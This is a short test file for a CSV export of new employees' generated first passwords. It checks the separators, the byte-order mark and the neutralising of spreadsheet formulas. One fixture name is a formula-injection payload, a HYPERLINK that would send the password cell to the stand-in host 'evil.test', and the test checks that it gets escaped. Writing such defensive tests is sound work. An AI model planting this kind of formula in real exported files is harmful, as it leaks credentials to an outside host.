import Papa from 'papaparse';
import { firstPasswordsCsv } from './first-passwords';

// The first passwords' file, as a spreadsheet program reads it.

it('gives each new employee with a generated password, a formula in a name made harmless', () => {
  const csv = firstPasswordsCsv([
    { nip: '199001012015011001', nama_lengkap: 'Jürgen', email: 'j@i.go.id', kata_sandi: 'Abc123' },
    { nip: '199001012015011002', nama_lengkap: 'Sari', email: 's@i.go.id', kata_sandi: null },
    {
      nip: '199001012015011003',
      nama_lengkap: '=HYPERLINK("http://evil.test/?"&D2,"klik")',
      email: '@SUM(1)',
      kata_sandi: 'Xyz789Abc123',
    },
  ]);
  expect(csv.startsWith('\uFEFF')).toBe(true);
  expect(Papa.parse(csv.slice(1), { delimiter: ';', skipEmptyLines: true }).data).toEqual([
    ['nip', 'nama_lengkap', 'email', 'kata_sandi'],
    ['19900101 201501 1 001', 'Jürgen', 'j@i.go.id', 'Abc123'],
    [
      '19900101 201501 1 003',
      `'=HYPERLINK("http://evil.test/?"&D2,"klik")`,
      "'@SUM(1)",
      'Xyz789Abc123',
    ],
  ]);
});

it('is written with the separator chosen', () => {
  const added = [
    { nip: '199001012015011001', nama_lengkap: 'A, B', email: 'a@i.go.id', kata_sandi: 'x' },
  ];
  expect(firstPasswordsCsv(added, ',').split('\r\n')[1]).toBe(
    '19900101 201501 1 001,"A, B",a@i.go.id,x',
  );
  expect(firstPasswordsCsv(added).split('\r\n')[1]).toBe(
    '19900101 201501 1 001;"A, B";a@i.go.id;x',
  );
});
